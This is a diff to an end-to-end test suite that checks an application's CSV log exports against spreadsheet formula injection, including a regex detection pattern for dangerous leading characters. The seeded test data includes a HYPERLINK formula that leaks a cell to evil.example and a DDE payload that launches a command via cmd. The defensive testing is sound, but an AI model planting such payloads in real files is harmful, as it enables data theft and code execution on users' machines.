@@ -4,7 +4,10 @@
 // every report and log saved through the preset save dialog (the default
 // names and filters read back from the preset file's calls), each file
 // checked from outside, one audit row per save, a save into a missing folder
-// and a cancelled dialog. Screenshots of the hubs and every view, in both
+// and a cancelled dialog. Every CSV is read back with Python's csv module:
+// outside texts that a spreadsheet would take for formulas come back as
+// text with an apostrophe in front, and numbers as numbers. Screenshots of
+// the hubs and every view, in both
 // languages and both themes, and a picture of each PDF's first page in both
 // languages go to build/test/artefacts/screens/.
 import assert from 'node:assert/strict';
@@ -27,6 +30,17 @@ function tool(name, args) {
   if (r.error) throw new Error(`cannot run ${name} (install poppler-utils and libxml2-utils): ${r.error.message}`);
   assert.equal(r.status, 0, `${name} ${args.join(' ')}: ${r.stderr}`);
   return r.stdout;
+}
+
+/** The rows of a CSV file as Python's csv module reads it (the reader spreadsheets' importers are measured against). */
+function csvRows(file) {
+  const script = 'import csv, json, sys\nwith open(sys.argv[1], newline="", encoding="utf-8") as f:\n    print(json.dumps(list(csv.reader(f, strict=True))))';
+  return JSON.parse(tool('python3', ['-c', script, file]));
+}
+
+/** No cell a spreadsheet would evaluate: none begins with "=", "+", "-", "@", a tab or CR. */
+function assertNoFormulaCell(rows, what) {
+  for (const row of rows) for (const cell of row) assert.doesNotMatch(cell, /^[=+\-@\t\r]/, `${what}: ${JSON.stringify(row)}`);
 }
 
 async function sql(session, cmd, query, values = []) {
@@ -192,6 +206,12 @@ describe('the reports and logs, signed in', () => {
     const lines = readFileSync(csv, 'utf8').split('\n');
     assert.equal(lines.length, 8);
     assert.equal(lines[0], 'element,value,unit,context_period_start,context_period_end,organisation');
+    const facts = csvRows(csv);
+    assert.deepEqual(facts.map((row) => row.length), [6, 6, 6, 6, 6, 6, 6, 6]);
+    for (const [, value, , , , organisation] of facts.slice(1)) {
+      assert.ok(Number.isFinite(Number(value)), value);
+      assert.equal(organisation, 'Analytical Engines AS');
+    }
     await saveScreen(session, 'report-compliance-saved-en-dark');
     assert.deepEqual((await auditedExports(before + 2)).slice(before), [
       { action: 'export.xbrl.compliance', details: 'period=year' },
@@ -199,13 +219,51 @@ describe('the reports and logs, signed in', () => {
     ]);
   });
 
+  // Outside texts that a spreadsheet would evaluate: a title the model
+  // wrote, model names from the proxy, recalled keywords, audit details.
+  const TITLE = '=HYPERLINK("https://evil.example/?leak="&A1,"Open")';
+  const MODELS = ["+cmd|' /C calc'!A0", '@SUM(A1:A9)'];
+  const KEYWORDS = '["-2+3","budget"]';
+  const DETAILS = '=1+1';
+  // Column by column, what each log's rows hold when read back: the number columns as numbers.
+  const numeric = (cell) => assert.match(cell, /^\d+(\.\d+)?$/);
   const LOGS = [
-    { name: 'requests', path: '/logs/requests', ready: 'request-log-table', stem: 'forespørsels-logg-', header: 'timestamp,model,tokens_in,tokens_out,recall,cost_usd', rows: 40 },
-    { name: 'recall', path: '/logs/recall', ready: 'recall-log-table', stem: 'recall-detaljer-', header: 'timestamp,conversation,recall_count,keywords', rows: 13 },
-    { name: 'audit', path: '/logs/audit', ready: 'audit-log-table', stem: 'audit-log-', header: 'timestamp,category,action,details' },
+    {
+      name: 'requests', path: '/logs/requests', ready: 'request-log-table', stem: 'forespørsels-logg-',
+      header: 'timestamp,model,tokens_in,tokens_out,recall,cost_usd', rows: 42, numbers: [2, 3, 4, 5],
+      formulas: (rows) => assert.deepEqual(rows.filter((r) => r[1].startsWith("'")).map((r) => r[1]).sort(), MODELS.map((m) => `'${m}`).sort()),
+    },
+    {
+      name: 'recall', path: '/logs/recall', ready: 'recall-log-table', stem: 'recall-detaljer-',
+      header: 'timestamp,conversation,recall_count,keywords', rows: 15, numbers: [2],
+      formulas: (rows) =>
+        assert.deepEqual(rows.filter((r) => r[1] === `'${TITLE}`).map((r) => r[3]), ["'-2+3; budget", "'-2+3; budget"]),
+    },
+    {
+      name: 'audit', path: '/logs/audit', ready: 'audit-log-table', stem: 'audit-log-',
+      header: 'timestamp,category,action,details', numbers: [],
+      formulas: (rows) => assert.deepEqual(rows.filter((r) => r[2] === 'e2e.formula').map((r) => r[3]), [`'${DETAILS}`]),
+    },
   ];
 
-  it('exports every log as CSV through the save dialog, one audit row each', async () => {
+  it('exports every log as CSV through the save dialog, one audit row each, with no formula in a cell', async () => {
+    const user = (await sql(session, 'select', "SELECT value FROM settings WHERE key = 'USER_ID'"))[0].value;
+    const now = new Date().toISOString();
+    await sql(session, 'execute', 'INSERT INTO conversations (id, title, created_at, updated_at, user_id) VALUES ($1, $2, $3, $3, $4)', [
+      'e2e-formula', TITLE, now, user,
+    ]);
+    for (const [i, model] of MODELS.entries()) {
+      await sql(
+        session,
+        'execute',
+        `INSERT INTO messages (id, conv_id, role, content, recall_count, original_tokens, compressed_tokens, model_used, recall_keywords, ts,
+           customer_charge, user_id) VALUES ($1, 'e2e-formula', 'assistant', '-1 step', 1, 1400, 500, $2, $3, $4, 0.0042, $5)`,
+        [`e2e-formula-${i}`, model, KEYWORDS, now, user],
+      );
+    }
+    await sql(session, 'execute', "INSERT INTO audit_log (id, user_id, category, action, details, ts) VALUES ('e2e-formula', $1, 'data', 'e2e.formula', $2, $3)", [
+      user, DETAILS, now,
+    ]);
     let exports = (await exportAudit()).length;
     for (const log of LOGS) {
       // The audit log lists the exports so far (and the sign-in's rows).
@@ -220,6 +278,15 @@ describe('the reports and logs, signed in', () => {
       const lines = readFileSync(file, 'utf8').split('\n');
       assert.equal(lines[0], log.header);
       assert.equal(lines.length - 1, log.rows ?? auditCount);
+      const [header, ...rows] = csvRows(file);
+      assert.deepEqual(header, log.header.split(','));
+      assert.equal(rows.length, lines.length - 1, 'one record per line');
+      for (const row of rows) {
+        assert.equal(row.length, header.length, JSON.stringify(row));
+        for (const column of log.numbers) numeric(row[column]);
+      }
+      assertNoFormulaCell(rows, log.name);
+      log.formulas(rows);
       exports += 1;
       assert.deepEqual((await auditedExports(exports)).at(-1), { action: `export.csv.${log.name}`, details: `rows=${lines.length - 1}` });
     }
